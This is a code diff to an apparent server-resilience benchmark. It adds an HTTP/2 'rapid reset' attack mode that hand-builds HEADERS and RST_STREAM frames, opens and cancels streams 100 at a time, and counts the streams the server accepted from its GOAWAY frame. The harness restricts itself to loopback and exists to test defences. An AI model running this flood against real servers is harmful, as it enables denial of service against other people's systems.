@@ -18,6 +18,11 @@ closes it, as a determined client would):
   idle-tls      100 addresses x 30 TLS connections idle after the handshake;
   streams       96 signed-in event streams (GET /api/events) from 127.0.0.1
                 (needs --cookie);
+  h2-rapid-reset  4 addresses x 4 HTTP/2 connections (the connection preface,
+                ALPN h2 offered) opening streams (GET /api/health) and
+                resetting each at once, 100 at a time, for as long as the
+                server keeps the connection; the streams the server took on
+                are those up to the last its GOAWAY names;
   endless-chunk 4 addresses x 1 connection: POST /api/login with a chunked
                 body whose first chunk-size line never ends ("1;" and then
                 64 KiB of "a" at a time, as fast as the server takes them);
@@ -65,7 +70,7 @@ Prints one JSON object: the legit client's latencies (median, 90th
 percentile, maximum, failures), the server's CPU seconds over the window and
 its RSS before and at the peak (with --pid; with its children, such as
 nginx's workers), and the attackers' connection
-count. Runs only on loopback; the caller provides the private network
+count (and, for h2-rapid-reset, the streams they opened). Runs only on loopback; the caller provides the private network
 namespace (bench/compare does)."""
 
 import argparse
@@ -209,6 +214,80 @@ async def stream(port, source, cookie):
         writer.close()
 
 
+_H2_CONTEXT = []
+
+
+def h2_context():
+    """A client context that offers HTTP/2 (nginx serves it only when it is
+    negotiated; corvane negotiates nothing and takes the preface)."""
+    if not _H2_CONTEXT or _H2_CONTEXT[0][0] != os.getpid():
+        ctx = ssl.SSLContext(ssl.PROTOCOL_TLS_CLIENT)
+        ctx.check_hostname = False
+        ctx.verify_mode = ssl.CERT_NONE
+        ctx.set_alpn_protocols(["h2"])
+        _H2_CONTEXT[:] = [(os.getpid(), ctx)]
+    return _H2_CONTEXT[0][1]
+
+
+def _frame(kind, flags, stream, payload=b""):
+    return struct.pack(">I", len(payload))[1:] + bytes([kind, flags]) + struct.pack(">I", stream) + payload
+
+
+# GET /api/health: the static table's GET, https and :path "/" replaced by a
+# literal path; :authority localhost.
+_H2_BLOCK = b"\x82\x87\x04\x0b/api/health\x01\x09localhost"
+_H2_RESETS_PER_WRITE = 100
+
+
+def _goaway_last_stream(received):
+    """The last stream a GOAWAY among the server's frames in `received`
+    names, or None."""
+    at, last = 0, None
+    while at + 9 <= len(received):
+        length = int.from_bytes(received[at:at + 3], "big")
+        if at + 9 + length > len(received):
+            break
+        if received[at + 3] == 0x7 and length >= 8:
+            last = int.from_bytes(received[at + 9:at + 13], "big") & 0x7FFFFFFF
+        at += 9 + length
+    return last
+
+
+async def h2_rapid_reset(port, source, streams):
+    """Counts in `streams` the streams the server took on before it ended the
+    connection (those up to the last stream its GOAWAY names)."""
+    reader, writer = await asyncio.open_connection("127.0.0.1", port, ssl=h2_context(), local_addr=(source, 0),
+                                                   server_hostname="localhost")
+    received = b""
+    try:
+        writer.write(b"PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n" + _frame(0x4, 0, 0))
+        stream = 1
+        while stream < 2**31 - 2 * _H2_RESETS_PER_WRITE:
+            batch = []
+            for _ in range(_H2_RESETS_PER_WRITE):
+                batch.append(_frame(0x1, 0x5, stream, _H2_BLOCK))  # HEADERS, END_STREAM | END_HEADERS
+                batch.append(_frame(0x3, 0, stream, b"\x00\x00\x00\x08"))  # RST_STREAM CANCEL
+                stream += 2
+            writer.write(b"".join(batch))
+            await writer.drain()
+            # What the server sent meanwhile is kept for its GOAWAY; its end
+            # ends this connection.
+            try:
+                while True:
+                    data = await asyncio.wait_for(reader.read(65536), 0.001)
+                    if not data:
+                        return
+                    if len(received) < 1 << 20:
+                        received += data
+            except asyncio.TimeoutError:
+                pass
+    finally:
+        last = _goaway_last_stream(received)
+        if last is not None:
+            streams.value += (last + 1) // 2
+        writer.close()
+
+
 async def panel_slow_login(host, port, source):
     reader, writer = await asyncio.open_connection(host, port, local_addr=(source, 0))
     try:
@@ -344,6 +423,8 @@ def _plan(name, cookie, host):
         return 100, 30, idle_tls
     if name == "streams":
         return ["127.0.0.1"], 96, lambda port, src: stream(port, src, cookie)
+    if name == "h2-rapid-reset":
+        return 4, 4, None
     if name == "bundles":
         return ["127.0.0.1"], 1, lambda port, src: bundle(port, src, cookie)
     if name == "panel-slow-login":
@@ -364,9 +445,11 @@ async def _attack(port, pairs, behaviour, deadline, opened):
     await asyncio.gather(*(keep(source) for source in pairs), return_exceptions=True)
 
 
-def _attacker(port, name, cookie, share, shares, seconds, opened, addresses, host):
+def _attacker(port, name, cookie, share, shares, seconds, opened, addresses, host, streams):
     signal.signal(signal.SIGTERM, signal.SIG_DFL)  # not the parent's handler
     addresses, per, behaviour = plan(name, cookie, addresses, host)
+    if behaviour is None:
+        behaviour = lambda port, src: h2_rapid_reset(port, src, streams)  # noqa: E731
     pairs = [a for a in addresses for _ in range(per)][share::shares]
     asyncio.run(_attack(port, pairs, behaviour, time.monotonic() + seconds, opened))
 
@@ -562,11 +645,13 @@ def run(port, name, seconds, pid=None, cookie=None, processes=4, warmup=2.0, add
     attacker_cookie = cookie if name in SIGNED_IN_ATTACKS else None
     probe_cookie = None if name == "bundles" else cookie
     opened = multiprocessing.Value("q", 0, lock=False)
+    streams = multiprocessing.Value("q", 0, lock=False)
     ctx = multiprocessing.get_context("fork")
     pairs = len(plan(name, cookie, addresses, host)[0]) * plan(name, cookie, addresses, host)[1]
     shares = 1 if signed_in else min(processes, pairs)
     attackers = [ctx.Process(target=_attacker,
-                             args=(port, name, attacker_cookie, i, shares, seconds + warmup, opened, addresses, host))
+                             args=(port, name, attacker_cookie, i, shares, seconds + warmup, opened, addresses, host,
+                                   streams))
                  for i in range(shares)]
     before = rss_mib(pid) if pid else 0.0
     for p in attackers:
@@ -620,6 +705,7 @@ def run(port, name, seconds, pid=None, cookie=None, processes=4, warmup=2.0, add
         "rss_before_mib": round(before, 1),
         "rss_peak_mib": round(peak[0], 1),
         "attacker_connections": opened.value,
+        "attacker_streams": streams.value,
     }
 
 
@@ -630,7 +716,7 @@ def main():
     ap.add_argument("--pid", type=int)
     ap.add_argument("--attack", required=True,
                     choices=["slow-login", "slow-options", "one-byte", "trickle", "idle-tls", "streams",
-                             "endless-chunk", "endless-trailer", "chunked-login", "signed-slow",
+                             "h2-rapid-reset", "endless-chunk", "endless-trailer", "chunked-login", "signed-slow",
                              "bundles", "panel-slow-login", "evcs-busy", *SIGN_IN_LOADS])
     ap.add_argument("--seconds", type=float, default=20)
     ap.add_argument("--cookie", help="a session cookie (name=value): the legit client's and the streams'")
